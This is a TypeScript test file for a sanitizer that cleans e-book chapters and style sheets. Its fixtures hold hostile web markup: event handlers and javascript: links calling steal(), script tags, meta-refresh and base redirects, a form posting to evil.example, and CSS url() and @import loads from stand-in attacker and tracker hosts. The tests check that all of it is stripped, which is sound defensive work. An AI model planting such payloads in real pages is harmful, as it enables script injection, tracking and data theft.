import { describe, expect, it } from 'vitest';
import { sanitizeBookResource, sanitizeCss } from './book-sanitizer';

const chapter = (body: string) =>
  `<?xml version="1.0" encoding="UTF-8"?><html xmlns="http://www.w3.org/1999/xhtml" xmlns:xlink="http://www.w3.org/1999/xlink"><head><title>T</title>` +
  `<base href="https://evil.example/"/><meta http-equiv="refresh" content="0;url=https://evil.example/"/>` +
  `<link rel="stylesheet" href="blob:http://app/style"/><link rel="stylesheet" href="https://evil.example/s.css"/></head><body>${body}</body></html>`;

describe('book sanitizer', () => {
  it('takes scripts, handlers, outside addresses and form sending out of a chapter, keeping its text', () => {
    const out = sanitizeBookResource(
      chapter(
        `<p onclick="steal()">Kept text</p><script>steal()</script><script src="blob:x"></script>` +
          `<img src="https://tracker.example/p.png" alt="t" onerror="steal()"/><img src="blob:http://app/pic" alt="own"/>` +
          `<a href="javascript:steal()">js</a><a href="https://outside.example/">out</a><a href="ch02.xhtml">next</a>` +
          `<form action="https://evil.example/c"><input name="q"/><button formaction="https://evil.example/d">Go</button></form>` +
          `<iframe src="https://evil.example/"></iframe><object data="x.swf"></object>` +
          `<svg><image xlink:href="https://evil.example/i.png"/></svg><p style="background: url('https://evil.example/b.png')">styled</p>`,
      ),
      'application/xhtml+xml',
    );
    const doc = new DOMParser().parseFromString(out, 'application/xhtml+xml');
    expect(doc.body.textContent).toContain('Kept text');
    expect(doc.querySelectorAll('script, iframe, object, base, meta[http-equiv]')).toHaveLength(0);
    expect(out).not.toMatch(/on(click|error)=|javascript:|evil\.example|tracker\.example|outside\.example/);
    expect(doc.querySelector('img[alt="own"]')?.getAttribute('src')).toBe('blob:http://app/pic');
    expect(doc.querySelector('link')?.getAttribute('href')).toBe('blob:http://app/style');
    expect(doc.querySelector('a:last-of-type')?.getAttribute('href')).toBe('ch02.xhtml');
    expect(
      [...doc.querySelectorAll('form input, form button')].every((c) => c.hasAttribute('disabled')),
    ).toBe(true);
    expect(doc.querySelector('p[style]')?.getAttribute('style')).toBe('background: none');
  });

  it.each([
    ['@import url("https://evil.example/a.css"); p { color: red }', ' p { color: red }'],
    ['p { background: url(https://evil.example/b.png) }', 'p { background: none }'],
    ['@font-face { src: url("blob:http://app/font") }', '@font-face { src: url("blob:http://app/font") }'],
    ['p { background: url(//evil.example/b.png) }', 'p { background: none }'],
  ])('style sheet %s becomes %s', (css, expected) => {
    expect(sanitizeCss(css)).toBe(expected);
    expect(sanitizeBookResource(css, 'text/css')).toBe(expected);
  });

  it('passes other resources unchanged', () => {
    expect(sanitizeBookResource('<script>x</script>', 'application/octet-stream')).toBe('<script>x</script>');
  });
});
